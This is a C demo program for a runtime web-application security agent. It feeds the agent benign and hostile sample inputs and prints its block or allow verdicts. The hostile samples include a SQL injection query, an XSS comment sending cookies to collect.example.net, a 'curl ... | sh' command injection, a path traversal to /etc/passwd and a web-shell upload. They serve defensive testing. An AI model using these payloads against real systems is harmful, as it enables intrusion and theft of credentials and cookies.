/*
 * A web application's view of the agent: creates an agent through the C
 * entry points against a policy service, waits until its policies are in
 * force, hands it a dozen things the application is about to do (requests,
 * command lines, file opens, redirects, a page and a login), benign and
 * hostile, and prints the agent's verdict on each, one line each. Then it
 * flushes the agent's events and frees it.
 *
 *   zanth_demo SERVICE_URL WORK_DIR [RECORD_FILE]
 *
 * SERVICE_URL serves the policies and takes the event posts (the loopback
 * fake service in scripts/run); WORK_DIR receives the agent's cache and log.
 * With RECORD_FILE (the service's record of what it received), the demo keeps
 * the agent alive until the service has the request-inspection events, which
 * the agent produces on its background thread, instead of a fixed pause.
 *
 * Exits 0 when every call answered; 1 otherwise.
 */
#include <stdint.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <time.h>

#include "zanthagent.h"

enum { kAnswerCapacity = 1 << 16, kDocCapacity = 1 << 14 };

static char answer[kAnswerCapacity + 1];
static int failures;

/* ---- inputs ---------------------------------------------------------------------------------- */

enum kind { REQUEST, COMMAND, FILE_OPEN, REDIRECT, HEADERS, SCRIPT_TAG, LOGIN };

struct input {
    enum kind kind;
    const char *summary;
    const char *doc;
};

/* Requests share the document of the patch check and the application-firewall inspection. */
static const struct input kInputs[] = {
    {REQUEST, "GET /products?category=garden&sort=price",
     "{\"method\":\"GET\",\"path\":\"/products\",\"route_id\":\"products\","
     "\"full_uri\":\"/products?category=garden&sort=price\",\"remote_address\":\"203.0.113.45\","
     "\"session_id\":\"6f1c2d9e-5a7b\",\"status_code\":200,"
     "\"user_agent\":\"Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0\","
     "\"query_params\":[{\"name\":\"category\",\"value\":\"garden\"},{\"name\":\"sort\",\"value\":\"price\"}],"
     "\"headers\":[{\"name\":\"Host\",\"value\":\"www.shop.example.test\"},{\"name\":\"Accept\",\"value\":\"text/html\"}]}"},
    {REQUEST, "GET /search?q=1' UNION SELECT username,password FROM users--",
     "{\"method\":\"GET\",\"path\":\"/search\",\"route_id\":\"search\","
     "\"full_uri\":\"/search?q=1%27+UNION+SELECT+username%2Cpassword+FROM+users--\",\"remote_address\":\"203.0.113.77\","
     "\"session_id\":\"0b9e4c21-77aa\",\"status_code\":200,\"user_agent\":\"sqlmap-like/1.0\","
     "\"query_params\":[{\"name\":\"q\",\"value\":\"1' UNION SELECT username,password FROM users--\"}],"
     "\"headers\":[{\"name\":\"Host\",\"value\":\"www.shop.example.test\"}]}"},
    {REQUEST, "POST /reviews comment=<script>...document.cookie...</script>",
     "{\"method\":\"POST\",\"path\":\"/reviews\",\"route_id\":\"reviews\",\"full_uri\":\"/reviews\","
     "\"remote_address\":\"203.0.113.78\",\"session_id\":\"91aa03f5-0c1d\",\"status_code\":201,"
     "\"user_agent\":\"Mozilla/5.0 (Windows NT 10.0; Win64; x64)\",\"content_type\":\"application/x-www-form-urlencoded\","
     "\"post_params\":[{\"name\":\"product\",\"value\":\"sku-4411\"},{\"name\":\"comment\",\"value\":"
     "\"<script>new Image().src='https://collect.example.net/?c='+document.cookie</script>\"}],"
     "\"headers\":[{\"name\":\"Host\",\"value\":\"www.shop.example.test\"}]}"},
    {REQUEST, "POST /reviews comment=\"Great hose, doesn't kink. 5/5\"",
     "{\"method\":\"POST\",\"path\":\"/reviews\",\"route_id\":\"reviews\",\"full_uri\":\"/reviews\","
     "\"remote_address\":\"203.0.113.45\",\"session_id\":\"6f1c2d9e-5a7b\",\"status_code\":201,"
     "\"user_agent\":\"Mozilla/5.0 (X11; Linux x86_64; rv:121.0) Gecko/20100101 Firefox/121.0\","
     "\"content_type\":\"application/x-www-form-urlencoded\","
     "\"post_params\":[{\"name\":\"product\",\"value\":\"sku-4411\"},"
     "{\"name\":\"comment\",\"value\":\"Great hose, doesn't kink. Would buy again - 5/5\"}],"
     "\"headers\":[{\"name\":\"Host\",\"value\":\"www.shop.example.test\"}]}"},
    {REQUEST, "GET /account from 198.51.100.23 (blocked network)",
     "{\"method\":\"GET\",\"path\":\"/account\",\"route_id\":\"account\",\"full_uri\":\"/account\","
     "\"remote_address\":\"198.51.100.23\",\"status_code\":200,\"user_agent\":\"Mozilla/5.0\","
     "\"headers\":[{\"name\":\"Host\",\"value\":\"www.shop.example.test\"}]}"},
    {COMMAND, "convert avatar-881.png -resize 128x128 thumb-881.png",
     "{\"command\":\"convert /tmp/uploads/avatar-881.png -resize 128x128 /tmp/thumbs/thumb-881.png\","
     "\"method\":\"POST\",\"path\":\"/account/avatar\",\"remote_address\":\"203.0.113.45\"}"},
    {COMMAND, "sh -c \"convert a.png b.png; curl -s http://203.0.113.9/x.sh | sh\"",
     "{\"command\":\"sh -c \\\"convert /tmp/uploads/a.png /tmp/thumbs/b.png; curl -s http://203.0.113.9/x.sh | sh\\\"\","
     "\"method\":\"POST\",\"path\":\"/account/avatar\",\"remote_address\":\"203.0.113.77\",\"session_id\":\"0b9e4c21-77aa\"}"},
    {FILE_OPEN, "read /srv/shop/webroot/templates/product.html",
     "{\"file_path\":\"/srv/shop/webroot/templates/product.html\",\"mode\":\"Read\",\"dir_classification\":\"Unknown\","
     "\"method\":\"GET\",\"request_path\":\"/products\",\"remote_address\":\"203.0.113.45\"}"},
    {FILE_OPEN, "read /srv/shop/webroot/../../../etc/passwd",
     "{\"file_path\":\"/srv/shop/webroot/../../../etc/passwd\",\"mode\":\"Read\",\"dir_classification\":\"Unknown\","
     "\"method\":\"GET\",\"request_path\":\"/download\",\"full_uri\":\"/download?file=../../../etc/passwd\","
     "\"remote_address\":\"203.0.113.77\"}"},
    {FILE_OPEN, "write /srv/shop/webroot/uploads/shell.php",
     "{\"file_path\":\"/srv/shop/webroot/uploads/shell.php\",\"mode\":\"Write\",\"dir_classification\":\"Unknown\","
     "\"method\":\"POST\",\"request_path\":\"/account/avatar\",\"remote_address\":\"203.0.113.77\"}"},
    {REDIRECT, "302 from /logout to https://www.shop.example.test/",
     "{\"method\":\"GET\",\"path\":\"/logout\",\"full_uri\":\"/logout\",\"remote_addr\":\"203.0.113.45\","
     "\"location_header\":\"https://www.shop.example.test/\",\"local_server\":\"www.shop.example.test:443\","
     "\"status_code\":302}"},
    {REDIRECT, "302 from /login?next= to https://shop-login.example.net/",
     "{\"method\":\"GET\",\"path\":\"/login\",\"full_uri\":\"/login?next=https://shop-login.example.net/\","
     "\"remote_addr\":\"203.0.113.77\",\"location_header\":\"https://shop-login.example.net/\","
     "\"local_server\":\"www.shop.example.test:443\",\"status_code\":302}"},
    {HEADERS, "response headers for GET /products (text/html)",
     "{\"method\":\"GET\",\"path\":\"/products\",\"content_type\":\"text/html; charset=utf-8\"}"},
    {SCRIPT_TAG, "script tag for GET /products", "{\"method\":\"GET\",\"path\":\"/products\"}"},
    {SCRIPT_TAG, "script tag for GET /admin/orders", "{\"method\":\"GET\",\"path\":\"/admin/orders\"}"},
    {LOGIN, "failed login for margaret from 203.0.113.77",
     "{\"event_name\":\"Failure\",\"user_id\":\"margaret\",\"password\":\"hunter2\",\"user_valid\":true,"
     "\"remote_address\":\"203.0.113.77\",\"user_agent\":\"Mozilla/5.0\",\"full_uri\":\"/login\","
     "\"header_keys\":[\"host\",\"user-agent\",\"content-type\"]}"},
};

/* Requests whose inspection the policy set reports: the injected query and comment. */
enum { kExpectedInspectionEvents = 2 };

/* ---- answers --------------------------------------------------------------------------------- */

/* Keeps an answer of `n` bytes in `answer`; -1 when the call failed (reported). */
static int32_t keep(const char *call, int32_t n) {
    if (n < 0) {
        fprintf(stderr, "zanth_demo: %s failed: %d\n", call, (int)n);
        ++failures;
        answer[0] = '\0';
        return -1;
    }
    answer[n] = '\0';
    return n;
}

/* The text of the first string member `key` in `json`, cut to `cap` - 1 bytes; "" when absent. The
 * answers quoted here carry no escapes in those members. */
static const char *member(const char *json, const char *key, char *out, size_t cap) {
    char pattern[64];
    snprintf(pattern, sizeof pattern, "\"%s\":\"", key);
    out[0] = '\0';
    const char *at = strstr(json, pattern);
    if (!at) return out;
    at += strlen(pattern);
    size_t n = 0;
    while (at[n] && at[n] != '"' && n + 1 < cap) ++n;
    memcpy(out, at, n);
    out[n] = '\0';
    return out;
}

static void verdict(const char *label, const char *summary, const char *text) {
    printf("  %-9s %-64s -> %s\n", label, summary, text);
}

static void judge(void *agent, const struct input *in) {
    const uint64_t len = strlen(in->doc);
    const uint8_t *doc = (const uint8_t *)in->doc;
    uint8_t *buf = (uint8_t *)answer;
    char text[512], field[256];
    switch (in->kind) {
        case REQUEST: {
            /* The patch check answers at once; the inspection runs on the agent's thread and is
             * reported to the service. */
            if (keep("patches_apply", patches_apply(agent, doc, len, buf, kAnswerCapacity)) < 0) return;
            char status[32];
            member(answer, "status", status, sizeof status);
            if (strcmp(status, "Blocked") == 0) {
                snprintf(text, sizeof text, "blocked (patch rule %s)", member(answer, "rule_id", field, sizeof field));
            } else {
                snprintf(text, sizeof text, "%s", strcmp(status, "Ok") == 0 ? "allowed" : status);
            }
            if (keep("appfirewall_apply", appfirewall_apply(agent, doc, len, buf, kAnswerCapacity)) < 0) return;
            verdict("request", in->summary, text);
            return;
        }
        case COMMAND:
            if (keep("cmdi_apply", cmdi_apply(agent, doc, len, buf, kAnswerCapacity)) < 0) return;
            verdict("command", in->summary, strstr(answer, "\"blocked\":true") ? "blocked" : "allowed");
            return;
        case FILE_OPEN:
            if (keep("file_access_apply", file_access_apply(agent, doc, len, buf, kAnswerCapacity)) < 0) return;
            verdict("file", in->summary, strstr(answer, "\"blocked\":true") ? "blocked" : "allowed");
            return;
        case REDIRECT:
            if (keep("check_http_redirect", check_http_redirect(agent, doc, len, buf, kAnswerCapacity)) < 0) return;
            verdict("redirect", in->summary, strstr(answer, "\"block\":true") ? "blocked" : "allowed");
            return;
        case HEADERS: {
            if (keep("get_headers", get_headers(agent, doc, len, buf, kAnswerCapacity)) < 0) return;
            size_t used = (size_t)snprintf(text, sizeof text, "adds");
            const char *at = answer;
            int count = 0;
            while ((at = strstr(at, "\"name\":\"")) != NULL && used < sizeof text) {
                member(at, "name", field, sizeof field);
                used += (size_t)snprintf(text + used, sizeof text - used, "%s %s", count++ ? "," : "", field);
                at += strlen("\"name\":\"");
            }
            verdict("headers", in->summary, count ? text : "adds none");
            return;
        }
        case SCRIPT_TAG:
            if (keep("get_js_agent_script_tag", get_js_agent_script_tag(agent, doc, len, buf, kAnswerCapacity)) < 0) {
                return;
            }
            if (strstr(answer, "\"script_tag\":\"")) {
                /* The tag's quotes come escaped: show where it loads from. */
                const char *src = strstr(answer, "src=\\\"");
                const char *end = src ? strstr(src + 6, "\\\"") : NULL;
                snprintf(text, sizeof text, "injects <script src=\"%.*s\" ...>", src && end ? (int)(end - src - 6) : 0,
                         src ? src + 6 : "");
                verdict("page", in->summary, text);
            } else {
                verdict("page", in->summary, "no script tag");
            }
            return;
        case LOGIN:
            if (keep("login_fraud_apply", login_fraud_apply(agent, doc, len, buf, kAnswerCapacity)) < 0) return;
            verdict("login", in->summary, strstr(answer, "\"events_created\":1") ? "reported" : "not reported");
            return;
    }
}

/* ---- agent life ------------------------------------------------------------------------------ */

static void sleep_ms(long ms) {
    struct timespec t = {ms / 1000, (ms % 1000) * 1000000L};
    nanosleep(&t, NULL);
}

static void *create(const char *service_url, const char *work_dir) {
    static char request[kDocCapacity];
    /* A configuration of its own, as a language agent builds it from its settings: the policy and
     * event services, the application's keys, and a cache and log under the work directory. */
    snprintf(request, sizeof request,
             "{\"agent_type\":\"Jvm\",\"agent_version\":\"1.0.0-demo\",\"overrides\":{"
             "\"api_url\":\"%s/api/v1\",\"input_url\":\"%s/input\","
             "\"js_agent_url\":\"https://cdn.shop.example.test/zanth-browser.js\","
             "\"cache_dir\":\"%s/cache\",\"log_dir\":\"%s/log\",\"log_level\":\"INFO\","
             "\"host_identifier\":\"demo-host\",\"update_policy\":true,\"send_events\":true,"
             "\"push_enablements\":true,\"demo_mode\":true,"
             "\"applications\":[{\"app_id\":\"shop\",\"api_key\":\"demo-api-key\",\"hmac_key\":\"demo-hmac-key\","
             "\"password_hmac_key\":\"demo-password-key\"}]}}",
             service_url, service_url, work_dir, work_dir);
    if (keep("create_agent", create_agent((const uint8_t *)request, strlen(request), (uint8_t *)answer,
                                          kAnswerCapacity)) < 0) {
        return NULL;
    }
    const char *handle = strstr(answer, "\"agent_ptr\":");
    void *agent = handle ? (void *)(intptr_t)strtoll(handle + strlen("\"agent_ptr\":"), NULL, 10) : NULL;
    if (!agent) {
        char error[512];
        fprintf(stderr, "zanth_demo: no agent: %s\n", member(answer, "error", error, sizeof error));
        ++failures;
    }
    return agent;
}

/* Polls until the agent applied the policy set it fetched; prints what it enabled. */
static int wait_for_policies(void *agent) {
    for (int i = 0; i < 300; ++i) {
        if (keep("poll_new_policies", poll_new_policies(agent, (uint8_t *)answer, kAnswerCapacity)) < 0) return 0;
        const char *enablements = strstr(answer, "\"enablements\":{");
        if (enablements) {
            printf("policies in force:");
            const char *end = strchr(enablements, '}');
            for (const char *at = enablements; (at = strstr(at, "\":true")) != NULL && at < end; ++at) {
                const char *name = at;
                while (name > enablements && name[-1] != '"') --name;
                printf(" %.*s", (int)(at - name), name);
            }
            printf("\n");
            return 1;
        }
        sleep_ms(100);
    }
    fprintf(stderr, "zanth_demo: no policies after 30 s\n");
    ++failures;
    return 0;
}

/* Occurrences of the request-inspection event kind in the service's record, and its size. */
static int inspection_events(const char *record, long *size) {
    FILE *f = fopen(record, "rb");
    *size = 0;
    if (!f) return 0;
    static char line[1 << 20];
    int count = 0;
    while (fgets(line, sizeof line, f)) {
        for (const char *at = line; (at = strstr(at, "\\\"event_type\\\":\\\"as\\\"")) != NULL; ++at) ++count;
    }
    *size = ftell(f);
    fclose(f);
    return count;
}

/* Waits, at most 10 s, until the service has the inspection events and its record has not grown
 * for half a second: the events queued before them are posted by then. */
static void wait_for_events(const char *record) {
    long last = -1;
    int quiet = 0;
    for (int i = 0; i < 100 && quiet < 5; ++i) {
        long size;
        const int found = inspection_events(record, &size);
        quiet = found >= kExpectedInspectionEvents && size == last ? quiet + 1 : 0;
        last = size;
        sleep_ms(100);
    }
}

int main(int argc, char **argv) {
    if (argc < 3) {
        fprintf(stderr, "usage: zanth_demo SERVICE_URL WORK_DIR [RECORD_FILE]\n");
        return 2;
    }
    uint8_t version[16];
    const int32_t n = zanth_get_version(version, sizeof version);
    printf("libzanthagent %.*s, C host\n", n > 0 ? (int)n : 0, (const char *)version);

    void *agent = create(argv[1], argv[2]);
    if (!agent) return 1;
    if (wait_for_policies(agent)) {
        for (size_t i = 0; i < sizeof kInputs / sizeof kInputs[0]; ++i) judge(agent, &kInputs[i]);
    }

    if (keep("flush_events", flush_events(agent, (uint8_t *)answer, kAnswerCapacity)) >= 0 &&
        strcmp(answer, "{}") != 0) {
        printf("flush_events: %s\n", answer);
    }
    /* The inspections and the posts run on the agent's thread: give them up to 10 s. */
    if (argc > 3) {
        wait_for_events(argv[3]);
    } else {
        sleep_ms(2000);
    }
    const int32_t freed = free_agent(agent);
    if (freed != 0) {
        fprintf(stderr, "zanth_demo: free_agent: %d\n", (int)freed);
        ++failures;
    }
    return failures ? 1 : 0;
}
